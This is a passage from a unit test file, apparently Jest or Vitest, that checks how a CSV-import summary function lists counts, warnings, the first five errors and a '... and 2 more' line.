  it('summary lines show five errors and how many more', () => {
    const errors = Array.from({ length: 7 }, (_, i) => `Record ${i + 2}: x`);
    expect(csvImportSummaryLines({ imported: 0, skipped: 0, failed: 7, errors, warnings: ['w'] })).toEqual({
      counts: ['Imported: 0 entries', 'Failed: 7 entries'],
      warnings: ['w'],
      errors: errors.slice(0, 5).map((e) => `• ${e}`),
      more: '... and 2 more',
    });
    expect(csvImportSummaryLines({ imported: 3, skipped: 2, failed: 0, errors: [], warnings: [] }).counts).toEqual([
      'Imported: 3 entries',
      'Skipped: 2 duplicates',
    ]);
  });
});
